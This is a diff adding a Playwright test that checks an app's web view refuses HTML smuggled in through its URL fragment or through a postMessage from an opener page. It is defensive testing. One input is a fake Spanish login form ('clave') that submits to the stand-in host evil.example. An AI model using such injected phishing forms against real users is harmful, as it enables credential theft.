@@ -119,3 +119,35 @@ describe('the app under its content policy', () => {
     expect(chooserRefusals).toEqual([]);
   });
 });
+
+describe("the web view's page", () => {
+  it('shows nothing that its address holds: only the app hands it a document', async () => {
+    const context = await phoneContext(browser());
+    const page = await context.newPage();
+    const fake = '<h1>Tortalia: inicie sesión</h1><form action="https://evil.example/"><input name="clave"></form>';
+    await page.goto(`${baseURL}/web_view.html#${encodeURIComponent(fake)}`);
+    expect(await page.locator('h1, form').count()).toBe(0);
+    // Nor does a message from a page that only opened it.
+    await page.goto(`${baseURL}/`);
+    const opened = context.waitForEvent('page');
+    await page.evaluate(
+      (url) => void ((window as { view?: Window | null }).view = window.open(url)),
+      `${baseURL}/web_view.html`,
+    );
+    const view = await opened;
+    await view.waitForLoadState('load');
+    // A listener after the page's own: when it hears the message, the page has taken it or not.
+    await view.evaluate(() => {
+      const heard = new Promise<void>((resolve) => addEventListener('message', () => resolve(), { once: true }));
+      (window as { heard?: Promise<void> }).heard = heard;
+    });
+    await page.evaluate(() =>
+      (window as { view?: Window | null }).view!.postMessage(
+        { type: 'tortalia-web-view', html: '<h1>Falsa</h1>' },
+        '*',
+      ),
+    );
+    await view.evaluate(() => (window as { heard?: Promise<void> }).heard);
+    expect(await view.locator('h1').count()).toBe(0);
+  });
+});
